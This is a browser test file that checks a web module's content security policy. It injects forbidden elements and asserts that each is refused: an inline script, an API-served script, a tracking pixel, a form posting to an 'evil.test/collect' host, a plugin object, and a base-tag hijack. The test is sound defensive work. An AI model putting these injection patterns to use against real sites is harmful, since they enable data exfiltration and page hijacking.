/*
 * Loads the module in a browser and tests its content security policy from both sides: ordinary
 * use must log no refusal, then a batch of forbidden elements is injected and their refusals are
 * compared with a fixed list. Refusals are recorded twice, as console messages gathered by the
 * test and as violation events gathered inside the page. The console listener is attached before
 * the module opens, so refusals during loading count too.
 */
import { expect, openModule, test } from "./fixtures";
import { agreedPrivacy } from "./homeHelpers";

test.describe("content security policy", () => {
  test("the module runs under its policy, which refuses inline scripts, the API's files as scripts, remote http pictures, plugins, base changes and forms", async ({
    page,
    appUrl,
  }) => {
    const refused: string[] = [];
    page.on("console", (m) => {
      if (m.type() === "error" && m.text().includes("Content Security Policy")) refused.push(m.text());
    });
    await agreedPrivacy(page);
    await openModule(page, appUrl);
    await expect(page.getByRole("navigation", { name: "tabs" })).toBeVisible();
    await expect(page.getByRole("button", { name: /人在玩$/ }).first()).toBeVisible();
    // The module's own scripts, styles and pictures pass.
    expect(refused).toEqual([]);
    const policies = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(policies).toHaveCount(2);
    expect(await policies.first().getAttribute("content")).toContain("frame-src https://h5.kivotune.com");

    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
      // Sets the fields before attaching the element, because a script is fetched or run at
      // insertion. The element is returned, which lets the form be submitted in the same
      // expression.
      const add = <K extends keyof HTMLElementTagNameMap>(
        tag: K,
        fields: Partial<HTMLElementTagNameMap[K]>,
        parent: HTMLElement = document.body,
      ) => parent.appendChild(Object.assign(document.createElement(tag), fields));
      add("script", { textContent: "window.kivoInjected = true;" }, document.head);
      // The API shares the module's origin here: what it serves is no script of the module's.
      add("script", { src: "/portal-api/files/upload.js" }, document.head);
      add("img", { src: "http://tracker.test/pixel.png" });
      add("form", { action: "https://evil.test/collect", target: "_blank" }).submit();
      add("object", { data: "/plugin.swf" });
      add("base", { href: "https://evil.test/" }, document.head);
      // Violation events arrive asynchronously, so the list is read after a short pause.
      await new Promise((resolve) => setTimeout(resolve, 200));
      return {
        ran: (window as { kivoInjected?: boolean }).kivoInjected === true,
        base: document.baseURI,
        violations: [...new Set(violations)].sort(),
      };
    });
    expect(outcome.ran).toBe(false);
    expect(new URL(outcome.base).origin).toBe(appUrl);
    // Six elements give five names: both scripts report script-src-elem and the Set folds them
    // into one. Sorting makes the order independent of arrival.
    expect(outcome.violations).toEqual([
      "base-uri",
      "form-action",
      "img-src",
      "object-src",
      "script-src-elem",
    ]);
    // The inline block and the API's file are each refused.
    expect(refused.filter((text) => text.includes("script")).length).toBeGreaterThanOrEqual(2);
  });
});
